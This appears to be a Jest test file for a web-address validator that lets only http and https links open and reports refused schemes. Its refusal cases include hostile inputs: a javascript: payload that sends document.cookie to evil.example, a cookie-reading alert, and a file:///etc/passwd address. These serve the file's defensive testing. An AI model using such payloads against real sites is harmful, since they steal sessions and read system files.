/*
 * Checks which addresses pass as http or https, and what happens to the rest when opening is asked
 * for. The reporter is started once and its in-memory list of sent reports is emptied before each
 * test, so a refusal case can take the first entry as its own.
 */
import { startErrorReporter } from '@/core/logger/startReporter';
import { errorReporterTesting } from '@/platform/errorReporter/memory';

import { isWebAddress, openWebAddress, webAddressOf } from './webAddress';

beforeAll(() => startErrorReporter());
beforeEach(() => errorReporterTesting.sent.splice(0));

describe('web addresses', () => {
  it.each([
    ['https://haulbridge.de/register1/courier', 'https://haulbridge.de/register1/courier'],
    ['http://127.0.0.1:8080/com/customer/1', 'http://127.0.0.1:8080/com/customer/1'],
    ['HTTPS://haulbridge.pl/', 'HTTPS://haulbridge.pl/'],
    ['  https://haulbridge.it/x\n', 'https://haulbridge.it/x'],
  ])('%p opens as %p', (address, url) => {
    expect(webAddressOf(address)).toBe(url);
  });

  it.each([
    'javascript:alert(document.cookie)',
    ' JavaScript:alert(1)',
    'data:text/html;base64,PHNjcmlwdD4=',
    'file:///etc/passwd',
    'intent://scan/#Intent;scheme=zxing;end',
    'tel:+48223071150',
    'mailto:pomoc@haulbridge.pl',
    'itms-apps://apps.apple.com/app/id1',
    '//evil.example/page',
    '/register1/courier',
    'https://',
    'https:// spaced',
    '',
    undefined,
    null,
    42,
  ])('%p is refused', (address) => {
    expect(isWebAddress(address)).toBe(false);
  });
});

describe('openWebAddress', () => {
  it('hands a web address to the opener and reports nothing', () => {
    const open = jest.fn();
    expect(openWebAddress(' https://haulbridge.fr/client/7 ', open, 'Test')).toBe(true);
    // The opener gets the trimmed address, not the text as given.
    expect(open).toHaveBeenCalledWith('https://haulbridge.fr/client/7');
    expect(errorReporterTesting.sent).toHaveLength(0);
  });

  // The label joins the opener's name and the lower-cased scheme, so "Data:text/html" gives "Test:
  // data:". A value that is not text is labelled by its type.
  it.each([
    ['javascript:fetch("https://evil.example/?c="+document.cookie)', 'Test: javascript:'],
    ['Data:text/html,<b>x</b>', 'Test: data:'],
    ['www.haulbridge.com', 'Test: no scheme'],
    [undefined, 'Test: undefined'],
  ])('refuses %p and reports only its scheme', (address, label) => {
    const open = jest.fn();
    expect(openWebAddress(address, open, 'Test')).toBe(false);
    expect(open).not.toHaveBeenCalled();
    const [report] = errorReporterTesting.sent;
    expect(report.errors[0].errorClass).toBe('openUrlRefused');
    expect(report.metadata.custom).toEqual({ label });
    expect(JSON.stringify(report)).not.toContain('cookie');
  });
});
